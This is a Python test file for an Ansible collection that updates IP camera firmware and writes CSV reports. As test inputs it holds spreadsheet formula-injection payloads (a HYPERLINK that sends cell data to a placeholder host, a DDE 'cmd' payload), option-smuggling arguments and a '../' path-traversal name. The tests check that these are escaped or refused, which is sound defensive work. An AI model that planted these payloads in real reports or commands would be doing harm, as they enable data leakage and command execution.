#!/usr/bin/env python3
"""The collection's pure pieces: the uploader's outcomes, the checks, the search's lines, the reports.

plugins_test.py COLLECTION_DIR [TABLES_PROGRAM]; exit status 77 (a skip for ctest) without
ansible-core. TABLES_PROGRAM (tests/ansible/tables.cpp) prints the C++ side's tables; the
collection's copy in plugins/module_utils must equal them, table by table, row by row.
"""

import atexit
import base64
import csv
import importlib.util
import io
import json
import os
import shutil
import subprocess
import sys
import tempfile
import unittest

from module_args import run_module_main

try:
    import ansible.module_utils.basic  # noqa: F401  (the modules import it)
except ImportError:
    print("SKIP: needs ansible-core (Debian: ansible-core)")
    sys.exit(77)

COLLECTION = sys.argv.pop(1) if len(sys.argv) > 1 else os.path.join(os.path.dirname(__file__), "../../ansible")
TABLES = sys.argv.pop(1) if len(sys.argv) > 1 else None


# The plugins import module_utils by the collection's name, as Ansible runs them.
_root = tempfile.mkdtemp(prefix="plugins-test.")
atexit.register(shutil.rmtree, _root, True)
os.makedirs(os.path.join(_root, "ansible_collections", "tarnwick"))
os.symlink(os.path.realpath(COLLECTION), os.path.join(_root, "ansible_collections", "tarnwick", "ipcamera"))
sys.path.insert(0, _root)


def load(relative):
    path = os.path.join(COLLECTION, relative)
    spec = importlib.util.spec_from_file_location(os.path.basename(relative)[:-3], path)
    module = importlib.util.module_from_spec(spec)
    spec.loader.exec_module(module)
    return module


tables = load("plugins/module_utils/tables.py")
update = load("plugins/modules/camera_update.py")
search = load("plugins/modules/camera_search.py")
report = load("plugins/filter/report.py")

def line(outcome=None, result=None, state="Checking", exit_status=None, back_after=None, camera="198.18.1.1"):
    """One of ipcamera-update's --json lines for a camera."""
    return json.dumps(dict(time="2027-01-02T10:00:00+00:00", camera=camera, port=80, series="VGA", hostname=None,
                           mac=None, state=state, percent=None, result=result, outcome=outcome,
                           exit_status=exit_status, back_after=back_after))


SUMMARY = json.dumps(dict(summary=dict(cameras=1, text="1 camera")))
START = line() + "\n" + line(state="Sending 50 %") + "\n"


class UpdateOutcome(unittest.TestCase):
    # (name, exit status, stdout, stderr, package size) ->
    #     (outcome, result, changed, failed, message, exit_status, back_after, sent, total)
    cases = [
        ("back", 0, START + line("back", "Back after 8 s", "Back after 8 s", 0, 8) + "\n" + SUMMARY + "\n", "", 100,
         ("back", "Back after 8 s", True, False, "Back after 8 s.", 0, 8, 100, 100)),
        ("already updated", 0, line("already-updated", "Already updated on 2027-01-01",
                                    "Already updated on 2027-01-01") + "\n" + SUMMARY + "\n", "", 100,
         ("already-updated", "Already updated on 2027-01-01", False, False, "Already updated on 2027-01-01.",
          None, None, 0, None)),
        ("wrong account", 1, START + line("wrong-password", "Wrong user name or password (exit status 246)",
                                          "Wrong user name or password", 246) + "\n", "", 70000,
         ("wrong-password", "Wrong user name or password", False, True, "ERROR: Wrong username or password",
          246, None, 0, 70000)),
        ("not back", 1, START + line("not-back", "The camera did not come back (exit status 247)",
                                     "The camera did not come back", 247) + "\n", "", 9,
         ("not-back", "The camera did not come back", True, True, "ERROR: The camera did not come back",
          247, None, 9, 9)),
        ("not reachable", 1, line("not-reachable", "Not reachable: connection refused", "Not reachable") + "\n",
         "", 9,
         ("not-reachable", "Not reachable", False, True, "Not reachable: connection refused", None, None, 0, None)),
        ("a wrong option", 2, "", "ipcamera-update: --package needs a .bin file, not 'x'\nUsage: ...\n", 9,
         ("job-refused", "Refused before sending", False, True,
          "ipcamera-update: --package needs a .bin file, not 'x'", None, None, 0, None)),
        ("no outcome", 1, START, "", 9,
         ("ended-unexpectedly", "The uploader ended unexpectedly", False, True,
          "ipcamera-update ended with exit status 1 and no outcome for the camera", None, None, 0, None)),
        ("a line that is no JSON", 0, "Checking 198.18.1.1\n", "", 9,
         ("ended-unexpectedly", "The uploader ended unexpectedly", False, True,
          "ipcamera-update printed a line that is no JSON object: Checking 198.18.1.1", None, None, 0, None)),
        ("two cameras", 0, line("back", "Back after 1 s", "Back after 1 s", 0, 1) + "\n"
         + line("back", "Back after 1 s", "Back after 1 s", 0, 1, camera="198.18.1.2") + "\n", "", 9,
         ("ended-unexpectedly", "The uploader ended unexpectedly", False, True,
          "ipcamera-update ended with exit status 0 and no outcome for the camera", None, None, 0, None)),
    ]
    keys = ("outcome", "result", "changed", "failed", "message", "exit_status", "back_after", "sent", "total")

    def test_outcomes(self):
        for name, rc, stdout, stderr, size, want in self.cases:
            with self.subTest(name):
                self.assertEqual(update.outcome(rc, stdout, stderr, size), dict(zip(self.keys, want)))

    def test_arguments_never_hold_the_password(self):
        params = dict(port=8080, address="198.18.1.1", series="HD", package="/p/-f.pkg", user="admin",
                      password="-Psecret", watch_seconds=30, force=False)
        args = update.update_args("/usr/bin/ipcamera-update", params)
        self.assertEqual(args, ["/usr/bin/ipcamera-update", "--json", "--series=hd", "--package=/p/-f.pkg",
                                "--port=8080", "--user=admin", "--watch-seconds=30", "--password-stdin",
                                "--", "198.18.1.1:8080"])
        self.assertNotIn("-Psecret", " ".join(args))
        params["force"] = True
        self.assertIn("--force", update.update_args("/usr/bin/ipcamera-update", params)[:-2])


class MainThroughModuleArgs(unittest.TestCase):
    """camera_update's main() as Ansible runs it, with a stand-in ipcamera-update on the PATH."""

    FAKE = """#!/bin/sh
cat >"$FAKE_DIR/stdin"
echo "$@" >"$FAKE_DIR/ran"
printf '%s' "$FAKE_OUT"
printf '%s' "$FAKE_ERR" >&2
exit "$FAKE_RC"
"""

    def setUp(self):
        self.dir = tempfile.mkdtemp(prefix="camera-update-test.")
        self.addCleanup(shutil.rmtree, self.dir, True)
        self.bin = os.path.join(self.dir, "bin")
        os.mkdir(self.bin)
        tool = os.path.join(self.bin, "ipcamera-update")
        with open(tool, "w") as f:
            f.write(self.FAKE)
        os.chmod(tool, 0o755)
        saved = dict(os.environ)
        self.addCleanup(lambda: (os.environ.clear(), os.environ.update(saved)))
        os.environ["PATH"] = self.bin + os.pathsep + os.environ.get("PATH", "")
        os.environ["FAKE_DIR"] = self.dir

    def run_main(self, rc, out="", err="", **args):
        params = dict(address="198.18.1.1", series="VGA", user="admin", password="pw", package="/p/web.bin",
                      _ansible_remote_tmp=self.dir, _ansible_keep_remote_files=False)
        params.update(args)
        os.environ.update(FAKE_RC=str(rc), FAKE_OUT=out, FAKE_ERR=err)
        answer = run_module_main(update.main, params)
        ran = None
        if os.path.exists(os.path.join(self.dir, "ran")):
            with open(os.path.join(self.dir, "ran")) as f:
                ran = f.read().split()
        return answer, ran

    def test_runs(self):
        back = START + line("back", "Back after 5 s", "Back after 5 s", 0, 5) + "\n" + SUMMARY + "\n"
        already = line("already-updated", "Already updated on 2027-01-01", "Already updated on 2027-01-01") + "\n"
        # (name, exit status, stdout, module args) -> (ran, failed, changed, outcome, result)
        cases = [
            ("back", 0, back, {}, (True, False, True, "back", "Back after 5 s")),
            ("already updated", 0, already, {}, (True, False, False, "already-updated",
                                                 "Already updated on 2027-01-01")),
            ("not back", 1, line("not-back", "The camera did not come back (exit status 247)", "x", 247), {},
             (True, True, True, "not-back", "The camera did not come back")),
            ("not restarted", 1, line("not-restarted", "x", "x", 248), {},
             (True, True, True, "not-restarted", "The camera did not restart")),
            ("wrong account", 1, line("wrong-password", "x", "x", 246), {},
             (True, True, False, "wrong-password", "Wrong user name or password")),
            ("user read as -h", 0, back, {"user": "-hans"}, (False, True, False, "job-refused", "Refused before sending")),
            ("package read as -P", 0, back, {"package": "-Pweb.bin"},
             (False, True, False, "job-refused", "Refused before sending")),
            ("port out of range", 0, back, {"port": 70000}, (False, True, False, "job-refused", "Refused before sending")),
            ("a watch shorter than ipcamera-update's", 0, back, {"watch_seconds": 9},
             (False, True, False, "job-refused", "Refused before sending")),
            ("a password with a line break", 0, back, {"password": "pw\n--force"},
             (False, True, False, "job-refused", "Refused before sending")),
        ]
        for name, rc, out, args, want in cases:
            with self.subTest(name):
                for marker in ("ran", "stdin"):
                    if os.path.exists(os.path.join(self.dir, marker)):
                        os.unlink(os.path.join(self.dir, marker))
                result, ran = self.run_main(rc, out, **args)
                got = (ran is not None, bool(result.get("failed")), result["changed"], result["outcome"],
                       result["result"])
                self.assertEqual(got, want, result)
                if ran is not None:
                    self.assertNotIn("pw", ran)
                    with open(os.path.join(self.dir, "stdin")) as f:
                        self.assertEqual(f.read().splitlines()[0], "pw")
        self.assertIn("its option -h", self.run_main(0, user="-hans")[0]["msg"])

    def test_force_sends_again(self):
        # force -> whether ipcamera-update got --force
        for force in (False, True):
            with self.subTest(force=force):
                _, ran = self.run_main(0, line("back", "Back after 1 s", "Back after 1 s", 0, 1), force=force)
                self.assertEqual("--force" in ran, force, ran)

    def test_returned_fields(self):
        result, _ = self.run_main(0, START + line("back", "Back after 5 s", "Back after 5 s", 0, 5) + "\n")
        self.assertEqual((result["exit_status"], result["back_after"], result["output_lines"]),
                         (0, 5, ["Checking", "Sending 50 %", "Back after 5 s"]))
        result, _ = self.run_main(0, line("already-updated", "Already updated on 2027-01-01",
                                          "Already updated on 2027-01-01"))
        self.assertEqual((result["exit_status"], result["back_after"], result["sent_bytes"]), (None, None, 0))

    def test_without_ipcamera_update(self):
        os.unlink(os.path.join(self.bin, "ipcamera-update"))
        os.environ["PATH"] = self.bin
        result, ran = self.run_main(0)
        self.assertIsNone(ran)
        self.assertEqual((result["failed"], result["outcome"]), (True, "start-failed"))
        self.assertIn("ipcamera-update is not on the PATH", result["msg"])
        self.assertIn("ipcamera-tools", result["msg"])


class Checks(unittest.TestCase):
    def test_values_read_as_options(self):
        # (user, package) -> the message's start, or None
        cases = [
            ("admin", "/p/web.bin", None),
            ("-hans", "/p/web.bin", "user '-hans' begins with '-', which the uploader reads as its option -h"),
            (" -hans ", "/p/web.bin", "user ' -hans ' begins with '-', which the uploader reads as its option -h"),
            ("-S", "/p/web.bin", "user '-S' begins with '-', which the uploader reads as its option -S"),
            ("-xyz", "/p/web.bin", None),
            ("-", "/p/web.bin", None),
            ("a-hans", "/p/web.bin", None),
            ("admin", "-Pweb.bin", "package '-Pweb.bin' begins with '-', which the uploader reads as its option -P"),
            ("-SG", "/p/web.bin", None),
            ("-xf", "-h", "user '-xf' begins with '-', which the uploader reads as its option -f"),
        ]
        for user, package, want in cases:
            with self.subTest(user=user, package=package):
                got = update.option_like(dict(user=user, package=package))
                if want is None:
                    self.assertIsNone(got)
                else:
                    self.assertTrue(got.startswith(want), got)
                    self.assertTrue(got.endswith("; nothing was sent"), got)

    def test_site_names(self):
        cases = [
            ("site_a", ""), ("shop-b.2", ""), ("A", ""), ("x..y", ""),
            ("../escaped", "site name '../escaped' starts with a dot"),
            (".hidden", "site name '.hidden' starts with a dot"),
            ("a/b", "site name 'a/b' holds '/'"),
            ("shop a", "site name 'shop a' holds ' '"),
            ("caf\u00e9", "site name 'caf\u00e9' holds '\u00e9'"),
            ("", "a site needs a name"),
            (None, "a site needs a name"),
        ]
        for name, want in cases:
            with self.subTest(name=name):
                got = tables.site_name_error(name)
                self.assertTrue(got.startswith(want) if want else got == "", got)


@unittest.skipUnless(TABLES, "needs the tables program (a build with the update library)")
class SameTablesAsTheCxxSide(unittest.TestCase):
    """module_utils/tables.py is a copy; every table, row and column must equal the C++ side's."""

    def test_every_table(self):
        lines = subprocess.run([TABLES], check=True, stdout=subprocess.PIPE, universal_newlines=True).stdout
        cxx = {}
        for line in lines.splitlines():
            entry = json.loads(line)
            cxx.setdefault(entry["table"], []).append(entry["row"])
        self.assertEqual(sorted(cxx), sorted(tables.TABLES))
        for name, rows in cxx.items():
            with self.subTest(name):
                self.assertEqual([dict(row) for row in tables.TABLES[name]], rows)

    def test_report_header_from_the_columns(self):
        header = report.site_reports({"a": {}}, ["a"], {"all": ["a"]})["ungrouped"].split("\r\n")[0]
        self.assertEqual(header.split(","), [column["title"] for column in tables.REPORT_COLUMNS])


class SearchLines(unittest.TestCase):
    def test_lines(self):
        cases = [
            ("two cameras", '{"address":"198.18.1.1","series":"VGA","hostname":"cam-1","interface":"v0"}\n'
             '\n{"address":"198.18.1.2","series":"HD","hostname":null,"interface":"v1","extra":1}\n',
             ([{"address": "198.18.1.1", "series": "VGA", "hostname": "cam-1", "interface": "v0"},
               {"address": "198.18.1.2", "series": "HD", "hostname": None, "interface": "v1"}], None)),
            ("nothing", "", ([], None)),
            ("not JSON", "198.18.1.1 VGA cam-1 v0\n", (None, "198.18.1.1 VGA cam-1 v0")),
            ("a key missing", '{"address":"198.18.1.1","series":"VGA"}\n',
             (None, '{"address":"198.18.1.1","series":"VGA"}')),
            ("not an object", "[1, 2]\n", (None, "[1, 2]")),
        ]
        for name, stdout, want in cases:
            with self.subTest(name):
                self.assertEqual(search.parse_cameras(stdout), want)

    def test_arguments(self):
        params = dict(series="vga", wait=800, interfaces=["eth1", "eth2"], names=False)
        self.assertEqual(search.search_args("f", params),
                         ["f", "--json", "--series", "vga", "--wait", "800", "--interface", "eth1",
                          "--interface", "eth2", "--no-names"])


class Reports(unittest.TestCase):
    groups = {
        "all": ["a1", "a2", "b1", "gw"],
        "ungrouped": [],
        "cameras": ["a1", "a2", "b1"],
        "shop_a": ["a1", "a2"],
        "shop_b": ["b1"],
        "site_hosts": ["gw"],
    }

    def test_site_group_is_the_smallest(self):
        self.assertEqual(report.site_group("a1", self.groups), "shop_a")
        self.assertEqual(report.site_group("b1", self.groups), "shop_b")
        self.assertEqual(report.site_group("lost", self.groups), "ungrouped")

    def test_rows_quoting_and_not_started(self):
        row = dict(site="shop_a", address="198.18.1.10", hostname='door, "east"', series="VGA",
                   package="web ui.bin", package_bytes=70000, package_sha256="ab" * 32,
                   started="2026-12-25T21:20:33+01:00", ended="2026-12-25T21:20:40+01:00",
                   result="Back after 7 s", outcome="back", exit_status=0, back_after=7)
        hostvars = {
            "a1": {"update_cameras_row": row},
            "a2": {"ansible_host": "198.18.1.9", "series": "VGA", "camera_hostname": "till\nback"},
            "b1": {"ansible_host": "198.18.2.1", "site": "elsewhere"},
        }
        reports = report.site_reports(hostvars, ["a1", "a2", "b1"], self.groups)
        self.assertEqual(sorted(reports), ["elsewhere", "shop_a"])
        text = reports["shop_a"]
        self.assertTrue(text.endswith("\r\n"))
        header = ("camera address,host name,series,package file name,package size in bytes,package SHA-256,"
                  "started,ended,result,outcome,exit status,seconds until back,attempt,mac\r\n")
        self.assertTrue(text.startswith(header))
        # Sorted by address as numbers: .9 before .10; a camera's first row is its attempt 1.
        self.assertEqual(text[len(header):],
                         '198.18.1.9,"till\nback",VGA,,,,,,Not started,not-started,,,,\r\n'
                         '198.18.1.10,"door, ""east""",VGA,web ui.bin,70000,' + "ab" * 32 +
                         ",2026-12-25T21:20:33+01:00,2026-12-25T21:20:40+01:00,Back after 7 s,back,0,7,1,\r\n")
        rows = list(csv.reader(io.StringIO(reports["elsewhere"], newline="")))
        self.assertEqual(rows[1][:2], ["198.18.2.1", "b1"])  # no host name: its inventory name
        self.assertEqual(rows[1][8], "Not started")

    def test_fields_a_spreadsheet_would_run(self):
        # A host name from a name service and a package's file name reach the report as they are.
        row = dict(site="s", address="198.18.1.10", hostname='=HYPERLINK("http://x/?"&A1,"click")',
                   series="VGA", package="@sum.bin", package_bytes=1, result="Back after 1 s", outcome="back",
                   exit_status=0, back_after=1)
        cases = [("=", "'="), ("@", "'@"), ("+1", "'+1"), ("-1", "'-1"), ("\tx", "'\tx"), ("\rx", "'\rx"),
                 ("a=b", "a=b"), ("", "")]
        for text, want in cases:
            with self.subTest(text=text):
                self.assertEqual(tables.spreadsheet_safe(text), want)
        text = report.site_reports({"a": {"update_cameras_row": row}}, ["a"], self.groups)["s"]
        fields = list(csv.reader(io.StringIO(text, newline="")))[1]
        self.assertEqual(fields[1], '\'=HYPERLINK("http://x/?"&A1,"click")')
        self.assertEqual(fields[3], "'@sum.bin")
        self.assertEqual(fields[8:10], ["Back after 1 s", "back"])

    def test_a_site_name_that_leaves_the_folder(self):
        hostvars = {"a1": {"ansible_host": "198.18.1.9", "site": "../escaped"}}
        with self.assertRaisesRegex(report.AnsibleFilterError, "starts with a dot .host a1."):
            report.site_reports(hostvars, ["a1"], self.groups)


class ReportsKept(unittest.TestCase):
    """A later run's report: every earlier row, and this run's row of a camera as its next attempt."""

    groups = {"all": ["a1", "a2", "a3", "a4"], "ungrouped": [], "shop": ["a1", "a2", "a3", "a4"]}
    header = ("camera address,host name,series,package file name,package size in bytes,package SHA-256,"
              "started,ended,result,outcome,exit status,seconds until back,attempt,mac\r\n")

    @staticmethod
    def row(address, result, hostname="", started="2027-01-02T10:00:00+00:00"):
        return dict(site="shop", address=address, hostname=hostname, series="VGA", package="web.bin",
                    package_bytes=7, package_sha256="cd" * 32, started=started, ended=started, result=result,
                    outcome="x", exit_status="", back_after="")

    def earlier(self):
        hostvars = {"a1": {"update_cameras_row": self.row("198.18.1.1", "Back after 2 s", "=cmd|' /C calc'!A0")},
                    "a2": {"update_cameras_row": self.row("198.18.1.2", "Wrong user name or password")},
                    "a3": {"update_cameras_row": self.row("-3", "Not reachable", "@x")}}
        return report.site_reports(hostvars, ["a1", "a2", "a3"], self.groups)["shop"]

    def results(self, text):
        return [(r[0], r[8], r[12]) for r in list(csv.reader(io.StringIO(text, newline="")))[1:]]

    def test_merges(self):
        later = "2027-01-02T11:00:00+00:00"
        new = self.row("198.18.1.2", "Back after 4 s", started=later)
        # A report of an older writer: no attempt column, one row per camera.
        older = ("camera address,result,outcome\r\n198.18.1.2,Wrong user name or password,wrong-password\r\n"
                 "198.18.1.4,Not started,not-started\r\n")
        # (name, hostvars of the run, its hosts, previous) -> (address, result, attempt) of each row
        cases = [
            ("a --limit run of one camera", {"a2": {"update_cameras_row": new}}, ["a2"], self.earlier(),
             [("198.18.1.1", "Back after 2 s", "1"), ("198.18.1.2", "Wrong user name or password", "1"),
              ("198.18.1.2", "Back after 4 s", "2"), ("'-3", "Not reachable", "1")]),
            ("no report before", {"a2": {"update_cameras_row": new}}, ["a2"], None,
             [("198.18.1.2", "Back after 4 s", "1")]),
            ("a camera of the run not started keeps its earlier row",
             {"a2": {"update_cameras_row": new}, "a1": {"ansible_host": "198.18.1.1"},
              "a4": {"ansible_host": "198.18.1.4"}}, ["a1", "a2", "a4"], self.earlier(),
             [("198.18.1.1", "Back after 2 s", "1"), ("198.18.1.2", "Wrong user name or password", "1"),
              ("198.18.1.2", "Back after 4 s", "2"), ("198.18.1.4", "Not started", ""),
              ("'-3", "Not reachable", "1")]),
            # Its address read back as "'-3": the same camera, not a second one.
            ("an address written with a quote",
             {"a3": {"update_cameras_row": self.row("-3", "Back after 1 s", "@x", later)}}, ["a3"], self.earlier(),
             [("198.18.1.1", "Back after 2 s", "1"), ("198.18.1.2", "Wrong user name or password", "1"),
              ("'-3", "Not reachable", "1"), ("'-3", "Back after 1 s", "2")]),
            # A serial play's later batch: the row of a camera of the first batch is that batch's,
            # the "Not started" of a camera now run makes way for its row.
            ("a later batch of the same run",
             {"a2": {"update_cameras_row": self.row("198.18.1.2", "Wrong user name or password")},
              "a4": {"update_cameras_row": self.row("198.18.1.4", "Back after 5 s", started=later)}},
             ["a2", "a4"],
             report.site_reports({"a2": {"update_cameras_row": self.row("198.18.1.2", "Wrong user name or password")},
                                  "a4": {"ansible_host": "198.18.1.4"}}, ["a2", "a4"], self.groups)["shop"],
             [("198.18.1.2", "Wrong user name or password", "1"), ("198.18.1.4", "Back after 5 s", "1")]),
            ("an earlier row without an attempt is the first",
             {"a2": {"update_cameras_row": new},
              "a4": {"update_cameras_row": self.row("198.18.1.4", "Back after 5 s")}},
             ["a2", "a4"], older,
             [("198.18.1.2", "Wrong user name or password", ""), ("198.18.1.2", "Back after 4 s", "2"),
              ("198.18.1.4", "Back after 5 s", "1")]),
            # The role's own "Not started" (the play stopped before the camera) is no attempt.
            ("a camera the role did not start",
             {"a2": {"update_cameras_row": dict(self.row("198.18.1.2", "Not started", started=later),
                                                outcome="not-started")},
              "a4": {"update_cameras_row": dict(self.row("198.18.1.4", "Not started", started=later),
                                                outcome="not-started")}},
             ["a2", "a4"], self.earlier(),
             [("198.18.1.1", "Back after 2 s", "1"), ("198.18.1.2", "Wrong user name or password", "1"),
              ("198.18.1.4", "Not started", ""), ("'-3", "Not reachable", "1")]),
            # Each run adds one: the highest attempt there counts, not the number of rows.
            ("a third run", {"a2": {"update_cameras_row": self.row("198.18.1.2", "Already updated on 2027-01-02",
                                                                   started="2027-01-02T12:00:00+00:00")}},
             ["a2"], report.site_reports({"a2": {"update_cameras_row": new}}, ["a2"], self.groups,
                                         {"shop": self.earlier()})["shop"],
             [("198.18.1.1", "Back after 2 s", "1"), ("198.18.1.2", "Wrong user name or password", "1"),
              ("198.18.1.2", "Back after 4 s", "2"), ("198.18.1.2", "Already updated on 2027-01-02", "3"),
              ("'-3", "Not reachable", "1")]),
        ]
        for name, hostvars, hosts, before, want in cases:
            with self.subTest(name):
                previous = {"shop": before} if before is not None else {}
                got = report.site_reports(hostvars, hosts, self.groups, previous)["shop"]
                self.assertTrue(got.startswith(self.header), got)
                self.assertEqual(self.results(got), want)

    def test_rows_read_back_are_written_as_they_were(self):
        text = self.earlier()
        self.assertIn("'=cmd", text)
        untouched = {"a9": {"update_cameras_row": self.row("198.18.1.9", "Back after 3 s")}}
        merged = report.site_reports(untouched, ["a9"], self.groups, {"shop": text})["shop"]
        self.assertNotIn("''", merged)
        self.assertEqual(merged.replace(merged.split("\r\n")[3] + "\r\n", ""), text)

    def test_earlier_reports_of_other_shapes(self):
        fewer = "camera address,result\r\n198.18.1.7,Not reachable\r\n\r\n"
        rows = report.read_report(fewer, "shop.csv")
        self.assertEqual(rows, [{"address": "198.18.1.7", "result": "Not reachable"}])
        for text in ("", "address,result\r\n1,2\r\n", "\x00\x00"):
            with self.subTest(text=text):
                with self.assertRaisesRegex(report.AnsibleFilterError, "The report shop.csv cannot be read back"):
                    report.site_reports({"a1": {}}, ["a1"], self.groups, {"shop": text})

    def test_reports_from_slurp(self):
        text = self.earlier()
        results = [dict(item="shop", source="/r/shop.csv", content=base64.b64encode(text.encode()).decode()),
                   dict(item="other", skipped=True)]
        self.assertEqual(report.previous_reports(results), {"shop": text})
        self.assertEqual(report.previous_reports(None), {})
        bad = [dict(item="shop", source="/r/shop.csv", content=base64.b64encode(b"\xff\xfe").decode())]
        not_a_report = [dict(item="shop", source="/r/shop.csv", content=base64.b64encode(b"name,phone\r\n").decode())]
        for results in (bad, not_a_report):
            with self.assertRaisesRegex(report.AnsibleFilterError, "The report /r/shop.csv cannot be read back"):
                report.previous_reports(results)

    def test_what_is_at_the_report_place(self):
        cases = [
            ("nothing", dict(exists=False), ""),
            ("a regular file", dict(exists=True, isreg=True, islnk=False), ""),
            ("a link", dict(exists=True, isreg=False, islnk=True),
             "The report was not saved to /r/shop.csv: it is a symbolic link, and a report never follows one."),
            ("a FIFO", dict(exists=True, isreg=False, islnk=False, isfifo=True),
             "The report was not saved to /r/shop.csv: it is not a regular file."),
            ("a folder", dict(exists=True, isreg=False, islnk=False, isdir=True),
             "The report was not saved to /r/shop.csv: it is not a regular file."),
        ]
        for name, stat, want in cases:
            with self.subTest(name):
                got = report.report_file_error(stat, "/r/shop.csv")
                self.assertTrue(got.startswith(want) if want else got == "", got)


if __name__ == "__main__":
    unittest.main()
